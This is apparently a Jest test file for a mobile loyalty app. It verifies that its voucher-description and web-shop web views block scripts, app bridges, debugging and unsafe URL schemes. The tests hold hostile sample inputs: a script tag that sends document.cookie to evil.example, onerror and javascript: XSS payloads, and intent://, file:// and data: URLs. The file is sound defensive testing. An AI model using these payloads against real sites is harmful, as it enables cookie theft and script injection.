// The two web views hold content the app does not control: a voucher description from the backend and the
// web shop. Their props and the shop's address decider are the controls.
import { waitFor } from '@testing-library/react-native';

import { initialUserState } from '../app/reducers/user';
import { Routes } from '../app/routes';
import { API } from '../backend/api';
import { stubBackend, type StubBackend } from '../backend/testBackend';
import { openUrlAsync } from '../platform/openUrl';
import { sandboxFor } from '../platform/webView.web';
import VelnoWebviewScreen, { decideShopLoad } from '../screens/guest/VelnoWebviewScreen';
import VoucherDetailScreen from '../screens/loyalty/VoucherDetailScreen';
import { makeSession, makeUserInfo, makeVoucherCategory } from '../test/fixtures';
import { renderWithApp } from '../test/render';

jest.mock('../platform/network', () => ({ isInternetReachableAsync: jest.fn(async () => true) }));
jest.mock('../platform/openUrl', () => ({ openUrlAsync: jest.fn(async () => undefined) }));
jest.mock('../platform/push', () => ({
  ...jest.requireActual('../platform/push'),
  isPhysicalDevice: () => false,
}));
jest.mock('../platform/alerts', () => ({ showAlert: jest.fn(), AlertHost: () => null }));

const signedIn = { user: { ...initialUserState, ...makeSession(), userInfo: makeUserInfo() } };
let backend: StubBackend | undefined;

beforeEach(() => jest.mocked(openUrlAsync).mockClear());
afterEach(() => backend?.restore());

describe('voucher description view', () => {
  const hostile =
    '<script>fetch("https://evil.example/?t="+document.cookie)</script><img src=x onerror="alert(1)">' +
    '<a href="javascript:alert(2)">Xem</a>';

  it('runs no script, has no bridge to the app and no debugging, whatever the description holds', async () => {
    const category = makeVoucherCategory({ voucherCategorySfId: 'c1' });
    backend = stubBackend({
      [`GET ${API.getVoucherCategoryById}c1`]: {
        status: 200,
        body: { data: [{ ...category, description: hostile }] },
      },
    });
    const { screen } = renderWithApp(<VoucherDetailScreen />, {
      route: { name: Routes.VoucherDetail, params: { vourcherData: category } },
      state: signedIn,
    });
    await waitFor(() => expect(screen.getByTestId('webview')).toBeOnTheScreen());
    const { props } = screen.getByTestId('webview');

    expect(props.javaScriptEnabled).toBe(false);
    for (const bridge of ['onMessage', 'injectedJavaScript', 'injectedJavaScriptBeforeContentLoaded']) {
      expect(props[bridge]).toBeUndefined();
    }
    expect(props.webviewDebuggingEnabled).not.toBe(true);
    // Links inside the description open only web and local pages, never another app's scheme.
    expect(props.originWhitelist).not.toContain('*');
    expect(props.originWhitelist.every((origin: string) => /^(https?|about|file):/.test(origin))).toBe(true);
  });

  it('in the browser, is a sandboxed frame without scripts or the app origin', () => {
    expect(sandboxFor({ html: hostile }, false)).toBe('allow-popups');
  });
});

describe('web shop view', () => {
  it.each([
    ['https://shop.example.vn/cart', true, false],
    ['http://127.0.0.1:8081/', true, false],
    ['HTTPS://SHOP.EXAMPLE.VN/', true, false],
    ['tel:19001234', false, true],
    ['mailto:care@example.com', false, true],
    ['javascript:alert(document.cookie)', false, false],
    [' javascript:alert(1)', false, false],
    ['intent://scan/#Intent;scheme=zxing;end', false, false],
    ['file:///data/data/vn.velno.loyalty/shared_prefs/x.xml', false, false],
    ['data:text/html,<script>alert(1)</script>', false, false],
    ['sms:19001234', false, false],
    ['market://details?id=evil', false, false],
    ['//evil.example/path', false, false],
    ['', false, false],
  ])('%j: loads %s, handed to the system %s', (url, loads, handed) => {
    expect(decideShopLoad({ url })).toBe(loads);
    if (handed) expect(openUrlAsync).toHaveBeenCalledWith(url);
    else expect(openUrlAsync).not.toHaveBeenCalled();
  });

  it('every address the shop opens goes through that decider, with no bridge or debugging', async () => {
    const { screen } = renderWithApp(<VelnoWebviewScreen />, { route: Routes.VelnoWebview, state: signedIn });
    await waitFor(() => expect(screen.getByTestId('webview')).toBeOnTheScreen());
    const { props } = screen.getByTestId('webview');
    expect(props.originWhitelist).toEqual(['*']);
    expect(props.onShouldStartLoadWithRequest({ url: 'intent://x#Intent;end', isTopFrame: true })).toBe(
      false,
    );
    expect(props.onShouldStartLoadWithRequest({ url: 'https://shop.example.vn/', isTopFrame: true })).toBe(
      true,
    );
    expect(props.onMessage).toBeUndefined();
    expect(props.injectedJavaScript).toBeUndefined();
    expect(props.webviewDebuggingEnabled).not.toBe(true);
    expect(String(props.source.uri)).toMatch(/^https?:\/\//);
  });
});
